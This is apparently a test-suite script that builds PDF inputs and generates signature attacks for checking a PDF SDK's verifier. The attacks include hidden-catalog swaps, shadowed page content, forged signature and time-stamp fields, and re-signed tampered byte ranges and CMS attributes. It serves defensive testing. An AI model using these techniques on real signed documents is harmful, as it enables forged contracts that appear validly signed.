#!/usr/bin/python3
"""Inputs and attacks of the signature attack test.

  signature_attacks.py inputs OUTDIR
      OUTDIR/ca.crt, OUTDIR/signer.p12 (password "secret"; "Attack Signer", issued by
      "Attack Test CA", keys from vorlex_test_keys), OUTDIR/nss (an NSS database trusting the
      CA, for pdfsig -nssdir) and the unsigned inputs:
        table.pdf   one page ("The buyer pays 100 EUR") with the text field Text1, and a
                    second catalog with its own page ("1,000,000 EUR", red) that only the
                    first catalog's PieceInfo reaches; classic cross-reference table
        stream.pdf  the same in object streams with a cross-reference stream
        tex.pdf     a pdfTeX manual (PDF 1.5, cross-reference stream) with the hidden
                    catalog and the field added in an update in the same form
  signature_attacks.py attacks IN OUTDIR KIND,KIND@UPDATE,...
      each attack on IN into OUTDIR/KIND.pdf, or with its update written as UPDATE says
      (table, stream, objstm: the objects that are no streams in an object stream, hybrid:
      a table with /XRefStm naming a stream for the objects of the object stream) into
      OUTDIR/KIND-UPDATE.pdf
  signature_attacks.py attack KIND IN OUT
      OUT is IN with one more update made by the attack KIND, written with a cross-reference
      section of the kind IN's last one has (a table or a stream):
        swap            nothing but a cross-reference section and a trailer whose Root
                        names the hidden catalog
        swap_info       the same, with the document information written again unchanged
        swap_catalog    the same, with the old catalog written again unchanged
        page            page 1 replaced by a new red page in the page tree
        content         a new content stream for page 1
        fill            Text1 filled in by PyMuPDF (python3-fitz), saved incrementally
        fieldtype       Text1's /FT changed to /Ch
        flags           Text1's /Ff set to 4096 (multiline)
        trailing        an object appended after the last %%EOF, without xref or trailer
        sig_missing, sig_null, sig_empty, sig_zeros
                        the signature dictionary written again with /Contents left out,
                        null, <> or all zeros
        usf_nobytes, usf_zerobytes, usf_nocontents, usf_nullcontents, usf_emptycontents
                        a second signature field whose forged dictionary has no /ByteRange,
                        [0 0 0 0], no /Contents, a null or an empty one
        ts_visible, ts_hidden
                        a document time-stamp field whose widget paints "PAY 9999 EUR" on
                        page 1, or has no area
        sigflags        the form's /SigFlags set to 0
        ap_inplace, w_ap, ap_shared
                        Text2's appearance stream written again under its number, with a
                        new /V or alone; Text3's (which the page draws as /Fm9 too) with /V
        font_inplace    the first font of page 1 written again as Courier under its number
        w_hidden, w_rect, w_remove, w_new
                        Text1's widget hidden (/F 6), moved, taken off the page's /Annots;
                        a widget annotation of no field added
      and, changing the signed revision itself and signing it again with a CMS of the
      attack signer (signer.p12 beside IN) over the ranges it then has:
        br_short        ranges that stop before the trailer, whose /Root then names the
                        hidden catalog
        br_start9, br_three, br_twice, br_overlap, br_gap
                        ranges from byte 9, three pairs, one pair twice, overlapping, a gap
                        that takes in "/Contents" too
        br_blank        ranges that leave out the line end after the last %%EOF
        br_name         the value's name changed: the gap is not the /Contents value
        md_one, md_two, md_twice
                        the message-digest attribute as it should be, with a second value,
                        or twice
    The inputs' form holds Text1 (no appearance), Text2 and Text3 (appearances of their own).
"""
import os
import re
import shutil
import subprocess
import sys
import zlib

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, "..", "..", "..", "..", "testsupport"))

TEX = "/usr/share/doc/texlive-doc/latex/base/ltnews01.pdf"


def run(*args, cwd=None):
    subprocess.run(args, check=True, capture_output=True, cwd=cwd, stdin=subprocess.DEVNULL, timeout=60)


# ---------------------------------------------------------------------------------------
# Keys.

def keys(out):
    import datetime
    from cryptography import x509
    from cryptography.hazmat.primitives import hashes, serialization
    from cryptography.hazmat.primitives.serialization import pkcs12
    from cryptography.x509.oid import ExtendedKeyUsageOID, NameOID
    import vorlex_test_keys

    now = datetime.datetime.utcnow()

    def name(cn):
        return x509.Name([x509.NameAttribute(NameOID.COMMON_NAME, cn)])

    ca_key = vorlex_test_keys.rsa("attack-ca")
    ca = (x509.CertificateBuilder().subject_name(name("Attack Test CA")).issuer_name(name("Attack Test CA"))
          .public_key(ca_key.public_key()).serial_number(0x5001)
          .not_valid_before(now - datetime.timedelta(days=1)).not_valid_after(now + datetime.timedelta(days=3650))
          .add_extension(x509.BasicConstraints(ca=True, path_length=None), critical=True)
          .add_extension(x509.KeyUsage(digital_signature=False, content_commitment=False, key_encipherment=False,
                                       data_encipherment=False, key_agreement=False, key_cert_sign=True,
                                       crl_sign=True, encipher_only=False, decipher_only=False), critical=True)
          .add_extension(x509.SubjectKeyIdentifier.from_public_key(ca_key.public_key()), critical=False)
          .sign(ca_key, hashes.SHA256()))
    key = vorlex_test_keys.rsa("attack-signer")
    cert = (x509.CertificateBuilder().subject_name(name("Attack Signer")).issuer_name(ca.subject)
            .public_key(key.public_key()).serial_number(0x5002)
            .not_valid_before(now - datetime.timedelta(days=1)).not_valid_after(now + datetime.timedelta(days=3650))
            .add_extension(x509.BasicConstraints(ca=False, path_length=None), critical=True)
            .add_extension(x509.KeyUsage(digital_signature=True, content_commitment=True, key_encipherment=False,
                                         data_encipherment=False, key_agreement=False, key_cert_sign=False,
                                         crl_sign=False, encipher_only=False, decipher_only=False), critical=True)
            .add_extension(x509.ExtendedKeyUsage([ExtendedKeyUsageOID.EMAIL_PROTECTION]), critical=False)
            .add_extension(x509.AuthorityKeyIdentifier.from_issuer_public_key(ca_key.public_key()), critical=False)
            .sign(ca_key, hashes.SHA256()))
    with open(os.path.join(out, "ca.crt"), "wb") as f:
        f.write(ca.public_bytes(serialization.Encoding.PEM))
    with open(os.path.join(out, "signer.p12"), "wb") as f:
        f.write(pkcs12.serialize_key_and_certificates(
            b"attack", key, cert, [ca], serialization.BestAvailableEncryption(b"secret")))
    nss = os.path.join(out, "nss")
    shutil.rmtree(nss, ignore_errors=True)
    os.makedirs(nss)
    run("certutil", "-N", "-d", "sql:" + nss, "--empty-password")
    run("certutil", "-A", "-d", "sql:" + nss, "-n", "ca", "-t", "CT,C,C", "-i", os.path.join(out, "ca.crt"))


# ---------------------------------------------------------------------------------------
# Inputs.

FONT = b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"
SHOWN = b"BT /F1 24 Tf 72 700 Td (The buyer pays 100 EUR) Tj ET"
HIDDEN = b"1 0 0 rg 0 0 612 792 re f 0 g BT /F1 24 Tf 72 700 Td (The buyer pays 1,000,000 EUR) Tj ET"
APPEARANCE_OLD = b"BT /F1 12 Tf 2 10 Td (old) Tj ET"
APPEARANCE_NEW = b"BT /F1 12 Tf 2 10 Td (new value) Tj ET"
PAY = b"1 0 0 rg BT /F1 24 Tf 0 6 Td (PAY 9999 EUR) Tj ET"


def made_with_pikepdf(path, streams):
    import pikepdf
    pdf = pikepdf.new()
    pdf.add_blank_page(page_size=(612, 792))
    font = pdf.make_indirect(pikepdf.Object.parse(FONT))
    resources = pikepdf.Dictionary(Font=pikepdf.Dictionary(F1=font))
    page = pdf.pages[0].obj
    page.Resources = resources
    page.Contents = pdf.make_stream(SHOWN)
    field = pdf.make_indirect(pikepdf.Dictionary(
        FT=pikepdf.Name.Tx, Type=pikepdf.Name.Annot, Subtype=pikepdf.Name.Widget, T="Text1",
        Rect=[72, 600, 372, 630], P=page, F=4, DA="/Helv 12 Tf 0 g"))
    field2 = pdf.make_indirect(pikepdf.Dictionary(
        FT=pikepdf.Name.Tx, Type=pikepdf.Name.Annot, Subtype=pikepdf.Name.Widget, T="Text2",
        Rect=[72, 540, 372, 570], P=page, F=4, DA="/Helv 12 Tf 0 g", V="old",
        AP=pikepdf.Dictionary(N=pdf.make_stream(APPEARANCE_OLD, Type=pikepdf.Name.XObject,
                                                 Subtype=pikepdf.Name.Form, BBox=[0, 0, 300, 30],
                                                 Resources=pikepdf.Dictionary(Font=pikepdf.Dictionary(F1=font))))))
    # Text3's appearance is the page's form XObject /Fm9 too.
    shared = pdf.make_stream(APPEARANCE_OLD, Type=pikepdf.Name.XObject, Subtype=pikepdf.Name.Form,
                             BBox=[0, 0, 300, 30], Resources=pikepdf.Dictionary(Font=pikepdf.Dictionary(F1=font)))
    page.Resources.XObject = pikepdf.Dictionary(Fm9=shared)
    field3 = pdf.make_indirect(pikepdf.Dictionary(
        FT=pikepdf.Name.Tx, Type=pikepdf.Name.Annot, Subtype=pikepdf.Name.Widget, T="Text3",
        Rect=[72, 480, 372, 510], P=page, F=4, DA="/Helv 12 Tf 0 g", V="old", AP=pikepdf.Dictionary(N=shared)))
    page.Annots = pdf.make_indirect(pikepdf.Array([field, field2, field3]))
    helv = pdf.make_indirect(pikepdf.Object.parse(FONT))
    pdf.Root.AcroForm = pdf.make_indirect(pikepdf.Dictionary(
        Fields=[field, field2, field3], DA="/Helv 12 Tf 0 g", DR=pikepdf.Dictionary(Font=pikepdf.Dictionary(Helv=helv))))
    hidden_page = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Page, MediaBox=[0, 0, 612, 792],
                                                       Resources=resources, Contents=pdf.make_stream(HIDDEN)))
    pages = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Pages, Kids=[hidden_page], Count=1))
    hidden_page.Parent = pages
    # The hidden catalog shares the form: the signatures that will be added show in both.
    hidden = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.Catalog, Pages=pages,
                                                  AcroForm=pdf.Root.AcroForm))
    pdf.Root.PieceInfo = pikepdf.Dictionary(Vorlex=pikepdf.Dictionary(LastModified="D:20260101000000Z",
                                                                      Private=hidden))
    pdf.docinfo["/Title"] = "Offer"
    mode = pikepdf.ObjectStreamMode.generate if streams else pikepdf.ObjectStreamMode.disable
    pdf.save(path, object_stream_mode=mode, min_version="1.7", compress_streams=False)


def tex_input(path):
    """The pdfTeX manual with the hidden catalog and the field added in an update."""
    import pikepdf
    data = open(TEX, "rb").read()
    with pikepdf.open(TEX) as pdf:
        n = int(pdf.trailer.Size)
        page = pdf.pages[0].obj
        root = pdf.Root
        objects = {}
        font, content, hidden_page, pages, hidden, field, form, helv, field2, look, field3, shared = range(n, n + 12)
        objects[font] = FONT
        objects[content] = stream_body(HIDDEN)
        objects[hidden_page] = (b"<< /Type /Page /MediaBox [0 0 612 792] /Parent %d 0 R /Contents %d 0 R"
                                b" /Resources << /Font << /F1 %d 0 R >> >> >>" % (pages, content, font))
        objects[pages] = b"<< /Type /Pages /Kids [%d 0 R] /Count 1 >>" % hidden_page
        objects[hidden] = b"<< /Type /Catalog /Pages %d 0 R /AcroForm %d 0 R >>" % (pages, form)
        objects[field] = (b"<< /FT /Tx /Type /Annot /Subtype /Widget /T (Text1) /Rect [72 600 372 630] /P %d 0 R"
                          b" /F 4 /DA (/Helv 12 Tf 0 g) >>" % page.objgen[0])
        objects[helv] = FONT
        objects[look] = stream_body(APPEARANCE_OLD, b" /Type /XObject /Subtype /Form /BBox [0 0 300 30]"
                                                    b" /Resources << /Font << /F1 %d 0 R >> >>" % font)
        objects[field2] = (b"<< /FT /Tx /Type /Annot /Subtype /Widget /T (Text2) /Rect [72 540 372 570] /P %d 0 R"
                           b" /F 4 /DA (/Helv 12 Tf 0 g) /V (old) /AP << /N %d 0 R >> >>" % (page.objgen[0], look))
        objects[shared] = objects[look]
        objects[field3] = (b"<< /FT /Tx /Type /Annot /Subtype /Widget /T (Text3) /Rect [72 480 372 510] /P %d 0 R"
                           b" /F 4 /DA (/Helv 12 Tf 0 g) /V (old) /AP << /N %d 0 R >> >>" % (page.objgen[0], shared))
        objects[form] = (b"<< /Fields [%d 0 R %d 0 R %d 0 R] /DA (/Helv 12 Tf 0 g) /DR << /Font << /Helv %d 0 R >> >>"
                         b" >>" % (field, field2, field3, helv))
        annots = [a.objgen[0] for a in page.Annots] if "/Annots" in page else []
        # Text3's appearance is the page's form XObject /Fm9 too.
        resources = dict_source(page.Resources, {"/XObject": b"<< /Fm9 %d 0 R >>" % shared}) if (
            "/XObject" not in page.Resources) else None
        change = {"/Annots": refs(annots + [field, field2, field3])}
        if resources is not None:
            change["/Resources"] = resources
        objects[page.objgen[0]] = dict_source(page, change)
        objects[root.objgen[0]] = dict_source(root, {
            "/AcroForm": b"%d 0 R" % form,
            "/PieceInfo": b"<< /Vorlex << /LastModified (D:20260101000000Z) /Private %d 0 R >> >>" % hidden})
        trailer = trailer_of(pdf)
    open(path, "wb").write(append(data, objects, trailer, xref_stream(data)))


def inputs(out):
    os.makedirs(out, exist_ok=True)
    keys(out)
    made_with_pikepdf(os.path.join(out, "table.pdf"), False)
    made_with_pikepdf(os.path.join(out, "stream.pdf"), True)
    if os.path.exists(TEX):
        tex_input(os.path.join(out, "tex.pdf"))


# ---------------------------------------------------------------------------------------
# Updates.

def refs(numbers):
    return b"[" + b" ".join(b"%d 0 R" % n for n in numbers) + b"]"


def stream_body(data, extra=b""):
    return b"<< /Length %d%s >>\nstream\n" % (len(data), extra) + data + b"\nendstream"


def unparse(value):
    if isinstance(value, bool):
        return b"true" if value else b"false"
    if hasattr(value, "unparse"):
        return value.unparse()
    return str(value).encode()


def dict_source(obj, replace, drop=()):
    parts = [b"<<"]
    for key in obj.keys():
        if key in replace or key in drop:
            continue
        parts.append(key.encode() + b" " + unparse(obj.get(key)))
    for key, value in replace.items():
        parts.append(key.encode() + b" " + value)
    parts.append(b">>")
    return b" ".join(parts)


def last_startxref(data):
    return int(re.findall(rb"startxref\s+(\d+)", data)[-1])


def xref_stream(data):
    """Whether the file's last cross-reference section is a stream."""
    at = last_startxref(data)
    return not data[at:at + 4].startswith(b"xref")


def trailer_of(pdf):
    """The entries a new trailer carries over: Root, Info, ID."""
    t = {"Size": int(pdf.trailer.Size), "Root": pdf.Root.objgen[0]}
    if "/Info" in pdf.trailer and pdf.trailer.Info.is_indirect:
        t["Info"] = pdf.trailer.Info.objgen[0]
    if "/ID" in pdf.trailer:
        t["ID"] = unparse(pdf.trailer.ID)
    return t


UPDATES = ("table", "stream", "objstm", "hybrid")


def append(data, objects, trailer, as_stream):
    """data with an update holding the objects (number -> body) and a trailer. as_stream is
    a bool (a cross-reference table or stream) or one of UPDATES: "objstm" puts the objects
    that are no streams into an object stream, "hybrid" does too and lists the plain ones
    in a table whose trailer names a cross-reference stream (/XRefStm) for the others."""
    mode = as_stream if isinstance(as_stream, str) else ("stream" if as_stream else "table")
    body = bytearray(data)
    if not body.endswith(b"\n"):
        body += b"\n"
    size = max([trailer["Size"]] + [n + 1 for n in objects])
    plain = dict(objects)
    packed_objects = {}
    if mode in ("objstm", "hybrid"):
        packed_objects = {n: b for n, b in objects.items() if b"\nstream\n" not in b}
        plain = {n: b for n, b in objects.items() if n not in packed_objects}
    offsets = {}
    for num in sorted(plain):
        offsets[num] = len(body)
        body += b"%d 0 obj\n" % num + plain[num] + b"\nendobj\n"
    compressed = {}
    if packed_objects:
        stm = size
        size += 1
        header, content = [], bytearray()
        for i, num in enumerate(sorted(packed_objects)):
            header.append(b"%d %d" % (num, len(content)))
            content += packed_objects[num] + b"\n"
            compressed[num] = (stm, i)
        head = b" ".join(header) + b"\n"
        offsets[stm] = len(body)
        body += (b"%d 0 obj\n<< /Type /ObjStm /N %d /First %d /Length %d >>\nstream\n" %
                 (stm, len(packed_objects), len(head), len(head) + len(content)))
        body += head + bytes(content) + b"\nendstream\nendobj\n"
    entries = b"/Root %d 0 R" % trailer["Root"]
    if "Info" in trailer:
        entries += b" /Info %d 0 R" % trailer["Info"]
    if "ID" in trailer:
        entries += b" /ID " + trailer["ID"]
    entries += b" /Prev %d" % last_startxref(data)

    def xref_stream_object(rows, num, total, extra=b""):
        index, table = [], bytearray()
        for n, (kind, a, b) in sorted(rows.items()):
            index += [n, 1]
            table += bytes([kind]) + a.to_bytes(4, "big") + b.to_bytes(2, "big")
        packed = zlib.compress(bytes(table))
        return (b"%d 0 obj\n<< /Type /XRef /Size %d /W [1 4 2] /Index [%s] %s /Filter /FlateDecode /Length %d >>\n"
                b"stream\n" % (num, total, b" ".join(b"%d" % i for i in index), extra, len(packed)) +
                packed + b"\nendstream\nendobj\n")

    if mode in ("stream", "objstm"):
        num = size
        size += 1
        at = len(body)
        offsets[num] = at
        rows = {n: (1, off, 0) for n, off in offsets.items()}
        rows.update({n: (2, stm, i) for n, (stm, i) in compressed.items()})
        body += xref_stream_object(rows, num, size, entries)
    else:
        hybrid_at = None
        if compressed:
            num = size
            size += 1
            hybrid_at = len(body)
            body += xref_stream_object({n: (2, stm, i) for n, (stm, i) in compressed.items()}, num, size)
        at = len(body)
        body += b"xref\n0 1\n0000000000 65535 f \n"
        for n in sorted(offsets):
            body += b"%d 1\n%010d 00000 n \n" % (n, offsets[n])
        if hybrid_at is not None:
            entries += b" /XRefStm %d" % hybrid_at
        body += b"trailer\n<< /Size %d " % size + entries + b" >>\n"
    body += b"startxref\n%d\n%%%%EOF\n" % at
    return bytes(body)


def find_field(pdf, name):
    for f in pdf.Root.AcroForm.Fields:
        if str(f.get("/T", "")) == name:
            return f
    raise SystemExit("no field " + name)


def signature_dictionary(pdf):
    for f in pdf.Root.AcroForm.Fields:
        if f.get("/FT") == "/Sig" and "/V" in f:
            return f.V
    raise SystemExit("no signature")


def attack(kind, path_in, path_out, update=None):
    import pikepdf
    data = open(path_in, "rb").read()
    as_stream = update or xref_stream(data)
    if kind.startswith(("br_", "md_")):
        tamper(kind, path_in, path_out)
        return
    if kind == "trailing":
        open(path_out, "wb").write(data + b"\n999 0 obj\n<< /Type /Page /Contents (red) >>\nendobj\n")
        return
    if kind == "fill":
        import fitz
        # PyMuPDF appends to the file it opened.
        shutil.copyfile(path_in, path_out)
        doc = fitz.open(path_out)
        for page in doc:
            for widget in page.widgets():
                if widget.field_name == "Text1":
                    widget.field_value = "filled in"
                    widget.update()
        doc.saveIncr()
        doc.close()
        return
    with pikepdf.open(path_in) as pdf:
        trailer = trailer_of(pdf)
        n = trailer["Size"]
        objects = {}
        if kind.startswith("swap"):
            trailer["Root"] = pdf.Root.PieceInfo.Vorlex.Private.objgen[0]
            if kind == "swap_info":
                objects[trailer["Info"]] = dict_source(pdf.trailer.Info, {})
            if kind == "swap_catalog":
                objects[pdf.Root.objgen[0]] = dict_source(pdf.Root, {})
        elif kind == "page":
            page = pdf.pages[0].obj
            parent = page.Parent
            objects[n] = stream_body(HIDDEN)
            objects[n + 1] = dict_source(page, {"/Contents": b"%d 0 R" % n})
            kids = [k.objgen[0] for k in parent.Kids]
            kids[kids.index(page.objgen[0])] = n + 1
            objects[parent.objgen[0]] = dict_source(parent, {"/Kids": refs(kids)})
        elif kind == "content":
            page = pdf.pages[0].obj
            objects[n] = stream_body(HIDDEN)
            objects[page.objgen[0]] = dict_source(page, {"/Contents": b"%d 0 R" % n})
        elif kind in ("fieldtype", "flags"):
            field = find_field(pdf, "Text1")
            change = {"/FT": b"/Ch"} if kind == "fieldtype" else {"/Ff": b"4096"}
            objects[field.objgen[0]] = dict_source(field, change)
        elif kind.startswith("sig_"):
            sig = signature_dictionary(pdf)
            contents = {"sig_missing": None, "sig_null": b"null", "sig_empty": b"<>",
                        "sig_zeros": b"<" + b"0" * len(bytes(sig.Contents)) * 2 + b">"}[kind]
            objects[sig.objgen[0]] = dict_source(sig, {} if contents is None else {"/Contents": contents},
                                                 drop=("/Contents",))
        elif kind.startswith("usf_"):
            # A second signature field whose dictionary no signer made.
            value = {"usf_nobytes": b"/Contents <3003020100>",
                     "usf_zerobytes": b"/ByteRange [0 0 0 0] /Contents <3003020100>",
                     "usf_nocontents": b"/ByteRange [0 10 20 10]",
                     "usf_nullcontents": b"/ByteRange [0 10 20 10] /Contents null",
                     "usf_emptycontents": b"/ByteRange [0 10 20 10] /Contents <>"}[kind]
            page = pdf.pages[0].obj
            objects[n] = b"<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached " + value + b" >>"
            objects[n + 1] = (b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Forged) /V %d 0 R /Rect [0 0 0 0]"
                              b" /P %d 0 R >>" % (n, page.objgen[0]))
            form = pdf.Root.AcroForm
            fields = [f.objgen[0] for f in form.Fields] + [n + 1]
            objects[form.objgen[0]] = dict_source(form, {"/Fields": refs(fields)})
            annots = [a.objgen[0] for a in page.Annots] + [n + 1]
            objects[page.objgen[0]] = dict_source(page, {"/Annots": refs(annots)})
        elif kind in ("ts_visible", "ts_hidden"):
            # A document time-stamp field whose widget paints over the signed text (or has
            # no area).
            page = pdf.pages[0].obj
            look, value, widget = n, n + 1, n + 2
            objects[look] = stream_body(PAY, b" /Type /XObject /Subtype /Form /BBox [0 0 300 30]"
                                             b" /Resources << /Font << /F1 %d 0 R >> >>" % font_of(pdf))
            objects[value] = (b"<< /Type /DocTimeStamp /Filter /Adobe.PPKLite /SubFilter /ETSI.RFC3161"
                              b" /ByteRange [0 10 20 10] /Contents <3003020100> >>")
            rect = b"[72 690 372 720]" if kind == "ts_visible" else b"[0 0 0 0]"
            objects[widget] = (b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Stamp) /V %d 0 R /Rect %s /F 4"
                               b" /P %d 0 R /AP << /N %d 0 R >> >>" % (value, rect, page.objgen[0], look))
            form = pdf.Root.AcroForm
            objects[form.objgen[0]] = dict_source(form, {"/Fields": refs([f.objgen[0] for f in form.Fields] +
                                                                           [widget])})
            set_annots(objects, page, [a.objgen[0] for a in page.Annots] + [widget])
        elif kind == "sigflags":
            form = pdf.Root.AcroForm
            objects[form.objgen[0]] = dict_source(form, {"/SigFlags": b"0"})
        elif kind in ("ap_inplace", "w_ap", "ap_shared"):
            # Text2's appearance stream written again under its own number, with the value
            # (a fill) or alone (an annotation edit); Text3's, which the page uses too.
            field = find_field(pdf, "Text3" if kind == "ap_shared" else "Text2")
            look = field.AP.N
            objects[look.objgen[0]] = stream_body(APPEARANCE_NEW, b" " + b" ".join(
                k.encode() + b" " + unparse(look.get(k)) for k in look.keys() if k not in ("/Length", "/Filter")))
            if kind in ("ap_inplace", "ap_shared"):
                objects[field.objgen[0]] = dict_source(field, {"/V": b"(new value)"})
        elif kind == "font_inplace":
            # A font of page 1 written again under its own number, as another font.
            fonts = pdf.pages[0].obj.Resources.Font
            font = fonts[sorted(fonts.keys())[0]]
            objects[font.objgen[0]] = dict_source(font, {"/BaseFont": b"/Courier"})
        elif kind in ("w_hidden", "w_rect"):
            field = find_field(pdf, "Text1")
            change = {"/F": b"6"} if kind == "w_hidden" else {"/Rect": b"[72 100 372 130]"}
            objects[field.objgen[0]] = dict_source(field, change)
        elif kind in ("w_remove", "w_new"):
            page = pdf.pages[0].obj
            annots = [a.objgen[0] for a in page.Annots]
            if kind == "w_remove":
                annots.remove(find_field(pdf, "Text1").objgen[0])
            else:
                objects[n] = stream_body(APPEARANCE_NEW, b" /Type /XObject /Subtype /Form /BBox [0 0 300 30]"
                                                         b" /Resources << /Font << /F1 %d 0 R >> >>" % font_of(pdf))
                objects[n + 1] = (b"<< /Type /Annot /Subtype /Widget /Rect [72 480 372 510] /F 4 /P %d 0 R"
                                  b" /AP << /N %d 0 R >> >>" % (page.objgen[0], n))
                annots.append(n + 1)
            set_annots(objects, page, annots)
        else:
            raise SystemExit("unknown attack " + kind)
    open(path_out, "wb").write(append(data, objects, trailer, as_stream))


def set_annots(objects, page, numbers):
    """The page's annotations written again: the array where it is an object of its own,
    else the page."""
    if page.Annots.is_indirect:
        objects[page.Annots.objgen[0]] = refs(numbers)
    else:
        objects[page.objgen[0]] = dict_source(page, {"/Annots": refs(numbers)})


def font_of(pdf):
    return pdf.Root.AcroForm.DR.Font.Helv.objgen[0]


# ---------------------------------------------------------------------------------------
# The signed revision itself: other byte ranges, another CMS.

def der(tag, content):
    n = len(content)
    if n < 0x80:
        length = bytes([n])
    else:
        raw = n.to_bytes((n.bit_length() + 7) // 8, "big")
        length = bytes([0x80 | len(raw)]) + raw
    return bytes([tag]) + length + content


def der_oid(text):
    parts = [int(x) for x in text.split(".")]
    out = bytearray([parts[0] * 40 + parts[1]])
    for v in parts[2:]:
        chunk = [v & 0x7F]
        v >>= 7
        while v:
            chunk.append(0x80 | (v & 0x7F))
            v >>= 7
        out += bytes(reversed(chunk))
    return der(0x06, bytes(out))


def der_int(v):
    raw = v.to_bytes(max(1, (v.bit_length() + 8) // 8), "big")
    return der(0x02, raw)


def seq(*items):
    return der(0x30, b"".join(items))


def der_set(items):
    # DER: the elements of a SET OF in the order of their encodings.
    return der(0x31, b"".join(sorted(items)))


SHA256 = seq(der_oid("2.16.840.1.101.3.4.2.1"), b"\x05\x00")


def cms(digest, cades, digests=None, twice=False):
    """A detached CMS by the attack signer over a digest; digests are the values of its
    message-digest attribute (default: the digest), twice adds the attribute a second time."""
    import datetime
    import hashlib
    from cryptography.hazmat.primitives import hashes, serialization
    from cryptography.hazmat.primitives.asymmetric import padding
    from cryptography.hazmat.primitives.serialization import pkcs12
    key, cert, extra = pkcs12.load_key_and_certificates(open(os.path.join(OUT, "signer.p12"), "rb").read(), b"secret")
    cert_der = cert.public_bytes(serialization.Encoding.DER)
    values = digests or [digest]
    attrs = [seq(der_oid("1.2.840.113549.1.9.3"), der_set([der_oid("1.2.840.113549.1.7.1")])),
             seq(der_oid("1.2.840.113549.1.9.4"), der(0x31, b"".join(der(0x04, v) for v in values)))]
    if twice:
        attrs.append(seq(der_oid("1.2.840.113549.1.9.4"), der_set([der(0x04, values[0])])))
    if cades:
        ess = seq(seq(seq(der(0x04, hashlib.sha256(cert_der).digest()))))
        attrs.append(seq(der_oid("1.2.840.113549.1.9.16.2.47"), der_set([ess])))
    else:
        now = datetime.datetime.utcnow().strftime("%y%m%d%H%M%SZ").encode()
        attrs.append(seq(der_oid("1.2.840.113549.1.9.5"), der_set([der(0x17, now)])))
    signed = der_set(attrs)
    signature = key.sign(signed, padding.PKCS1v15(), hashes.SHA256())
    sid = seq(cert.issuer.public_bytes(), der_int(cert.serial_number))
    signer = seq(der_int(1), sid, SHA256, b"\xa0" + signed[1:], seq(der_oid("1.2.840.113549.1.1.1"), b"\x05\x00"),
                 der(0x04, signature))
    certs = b"".join(c.public_bytes(serialization.Encoding.DER) for c in [cert] + list(extra))
    signed_data = seq(der_int(1), der_set([SHA256]), seq(der_oid("1.2.840.113549.1.7.1")), der(0xA0, certs),
                      der_set([signer]))
    return seq(der_oid("1.2.840.113549.1.7.2"), der(0xA0, signed_data))


OUT = "."


def tamper(kind, path_in, path_out):
    """The SDK's last signature with other byte ranges (br_*) or another CMS (md_*), signed
    again by the attack signer over the ranges it now has."""
    import hashlib
    import pikepdf
    global OUT
    # The signed files lie beside the inputs' keys.
    OUT = os.path.dirname(os.path.abspath(path_in))
    data = bytearray(open(path_in, "rb").read())
    found = list(re.finditer(rb"/ByteRange\s*\[([0-9 ]+)\]( *)", data))[-1]
    a, b, c, d = [int(x) for x in found.group(1).split()]
    span = (found.start(0) + len(b"/ByteRange"), found.end(0))
    cades = b"/ETSI.CAdES.detached" in data[max(0, a + b - 4096):a + b] + data[c:c + 4096]
    ranges = [a, b, c, d]
    if kind == "br_name":
        # The gap is a string of the dictionary, but not its /Contents.
        name = data.rindex(b"/Contents", 0, a + b)
        data[name:name + 9] = b"/Contentz"
    if kind in ("br_short", "br_start9", "br_three", "br_twice", "br_overlap", "br_gap", "br_blank"):
        if kind == "br_short":
            # The ranges stop before the revision's trailer, which then names the hidden
            # catalog: what the page shows is no longer signed.
            with pikepdf.open(path_in) as pdf:
                hidden = pdf.Root.PieceInfo.Vorlex.Private.objgen[0]
                root = pdf.Root.objgen[0]
            at = last_startxref(bytes(data))
            if data[at:at + 4] == b"xref":
                at = data.rindex(b"trailer")
            ranges = [0, a + b, c, at - c]
            tail = bytes(data[at:])
            tail = re.sub(rb"/Root\s+%d\s+0\s+R" % root, b"/Root %d 0 R" % hidden, tail, count=1)
            data = data[:at] + tail
        elif kind == "br_blank":
            # The line end after %%EOF left out: nothing that shows is unsigned.
            if c + d != len(data) or data[-1:] not in (b"\n", b"\r"):
                raise SystemExit("the signed file does not end in a line end")
            ranges = [a, b, c, d - 1]
        elif kind == "br_start9":
            ranges = [9, a + b - 9, c, d]
        elif kind == "br_three":
            ranges = [0, a + b, c, d - 10, c + d - 10, 10]
        elif kind == "br_twice":
            ranges = [0, a + b, 0, a + b]
        elif kind == "br_overlap":
            ranges = [0, a + b, a + b - 20, c + d - (a + b - 20)]
        elif kind == "br_gap":
            ranges = [0, a + b - 10, c, d]
        text = b"[" + b" ".join(b"%d" % v for v in ranges) + b"]"
        width = span[1] - span[0] - 1
        if len(text) > width:
            raise SystemExit("byte range placeholder too small")
        data[span[0] + 1:span[1]] = text + b" " * (width - len(text))
    digest = hashlib.sha256(bytes(data[ranges[0]:ranges[0] + ranges[1]]) +
                            bytes(data[ranges[2]:ranges[2] + ranges[3]])).digest()
    if kind == "md_two":
        value = cms(digest, cades, digests=[digest, hashlib.sha256(b"another revision").digest()])
    elif kind == "md_twice":
        value = cms(digest, cades, twice=True)
    else:
        value = cms(digest, cades)
    gap = c - (a + b) - 2
    hexed = value.hex().upper().encode()
    if len(hexed) > gap:
        raise SystemExit("signature value too large")
    data[a + b + 1:c - 1] = hexed + b"0" * (gap - len(hexed))
    open(path_out, "wb").write(bytes(data))


if __name__ == "__main__":
    if sys.argv[1] == "inputs":
        inputs(sys.argv[2])
    elif sys.argv[1] == "attack":
        attack(sys.argv[2], sys.argv[3], sys.argv[4])
    elif sys.argv[1] == "attacks":
        # Every attack of the list on IN, into OUTDIR/KIND.pdf; KIND@UPDATE writes the
        # update as UPDATE says, into OUTDIR/KIND-UPDATE.pdf.
        for item in sys.argv[4].split(","):
            kind, _, update = item.partition("@")
            name = kind + ("-" + update if update else "") + ".pdf"
            attack(kind, sys.argv[2], os.path.join(sys.argv[3], name), update or None)
    else:
        raise SystemExit(__doc__)
